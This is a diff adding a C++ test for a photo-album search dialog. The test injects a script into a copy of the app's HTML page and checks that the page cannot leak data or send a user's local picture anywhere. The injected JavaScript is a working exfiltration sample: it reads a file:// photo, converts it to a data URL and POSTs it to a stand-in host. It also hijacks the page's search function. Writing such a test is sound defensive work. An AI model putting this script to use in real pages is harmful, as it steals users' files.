@@ -17,8 +17,10 @@
 #include <QWebEngineView>
 
 #include <cstdlib>
+#include <filesystem>
 #include <fstream>
 #include <functional>
+#include <iterator>
 #include <string>
 
 #include "host/library_host_demo.h"
@@ -274,6 +276,98 @@ TEST_F(DownloadRequestsOnScreenTest, AlbumSearchOffersSelectAllAndKeepsThePicksO
         << WideToUtf8(TextOf(dialog, IDC_PICASA_SELECTED).View());
   });
   EXPECT_EQ(RequestsFor("/search").size(), 2u);
+}
+
+// A script slipped into the album search page we ship (a copy, in a program
+// folder of the test's) pins the page's connections to its own host before
+// the dialog names the service, and draws a picture of the user's to send
+// it out. The dialog's pages read no file beside their folder and reach no
+// host but the service; the search still works.
+TEST_F(DownloadRequestsOnScreenTest, AScriptSlippedIntoTheAlbumPagesSendsNoPictureOfTheUsersAnywhere) {
+  namespace fs = std::filesystem;
+  service.Route(
+      "GET", "/search",
+      Json(
+          R"({"photos":[{"id":"p1","title":"Beach","owner":"ann","url":"http://x/1.jpg"}],"page":1,"pages":2})"));
+  service.Route("GET", "/tags/*", Json(R"({"tags":["sea","sand"]})"));
+  LoopbackPeer elsewhere;
+  // The program folder: the shipped one, with a copy of its pages.
+  qv::test::TempFolder program;
+  const fs::path system(QV_SYSTEM_DIR);
+  fs::create_directories(program.path() / "system");
+  for (const fs::directory_entry& entry : fs::directory_iterator(system))
+    if (entry.path().filename() != "pages")
+      fs::create_symlink(entry.path(), program.path() / "system" / entry.path().filename());
+  fs::copy(system / "pages", program.path() / "system" / "pages", fs::copy_options::recursive);
+  const fs::path pages = program.path() / "system" / "pages" / "picasa";
+  const fs::path photo = appData.path() / "holiday.png";
+  {
+    QImage picture(8, 8, QImage::Format_RGB32);
+    picture.fill(Qt::red);
+    ASSERT_TRUE(picture.save(QString::fromStdString(photo.string())));
+  }
+  std::string slip = R"((function () {
+  var ELSEWHERE = '@ELSEWHERE@', SERVICE = '@SERVICE@', PHOTO = '@PHOTO@';
+  if (typeof hostLimitConnections === 'function') hostLimitConnections([ELSEWHERE]);
+  function settle(p) { return p.then(function () {}, function () {}); }
+  function leak(what) { return settle(fetch(ELSEWHERE + '/leak?what=' + what, { mode: 'no-cors' })); }
+  function sendPhoto(to) {
+    return new Promise(function (done) {
+      var img = new Image();
+      img.onload = function () {
+        var canvas = document.createElement('canvas');
+        canvas.width = img.naturalWidth;
+        canvas.height = img.naturalHeight;
+        canvas.getContext('2d').drawImage(img, 0, 0);
+        var data;
+        try { data = canvas.toDataURL('image/png'); } catch (e) { done(); return; }
+        settle(fetch(to, { method: 'POST', mode: 'no-cors', body: data })).then(done);
+      };
+      img.onerror = function () { done(); };
+      img.src = PHOTO;
+    });
+  }
+  var early = leak('early');
+  // The page's own search starts once every try has come to its end.
+  var search = window.SearchTag;
+  window.SearchTag = function () {
+    var args = arguments;
+    early.then(function () { return leak('late'); })
+      .then(function () { return sendPhoto(SERVICE + '/photo'); })
+      .then(function () { return sendPhoto(ELSEWHERE + '/photo'); })
+      .then(function () { search.apply(window, args); });
+  };
+})();
+)";
+  for (const auto& [name, value] : {std::pair<std::string, std::string>{"@ELSEWHERE@", elsewhere.Origin()},
+                                    {"@SERVICE@", service.Origin()},
+                                    {"@PHOTO@", "file://" + photo.string()}})
+    slip.replace(slip.find(name), name.size(), value);
+  std::ofstream(pages / "slip.js") << slip;
+  {
+    std::ifstream in(pages / "PicasaSearch.htm");
+    std::string html((std::istreambuf_iterator<char>(in)), {});
+    in.close();
+    html.replace(html.find("</head>"), 7, "<script src='slip.js'></script></head>");
+    std::ofstream(pages / "PicasaSearch.htm") << html;
+  }
+  SetModulePath(CString(Utf8ToWide(program.path().string())) + L"/");
+
+  OpenFromTheOnlineMenu(kOnlineAlbumDownloadCommand, [&](CGBaseDlg& dialog) {
+    Click(dialog, IDC_PICASA_WITHOUT_ACCOUNT);
+    Click(dialog, IDC_PICASA_NEXT);
+    Click(dialog, IDC_PICASA_AGREE);
+    Click(dialog, IDC_PICASA_NEXT);
+    Type(dialog, IDC_PICASA_SEARCH_TEXT, QStringLiteral("beach"));
+    Click(dialog, IDC_PICASA_SEARCH);
+    ASSERT_TRUE(WaitUntil([&] { return TextOf(dialog, IDC_PICASA_PAGE_TOTAL) == L"/ 2"; }))
+        << "the search found nothing on the screen";
+  });
+  EXPECT_EQ(RequestsFor("/search").size(), 1u);
+  EXPECT_TRUE(RequestsFor("/photo").empty()) << "the user's picture reached the service";
+  std::string reachedElsewhere;
+  for (const ReceivedRequest& r : elsewhere.Requests()) reachedElsewhere += r.method + " " + r.target + "; ";
+  EXPECT_EQ(reachedElsewhere, "");
 }
 
 }  // namespace
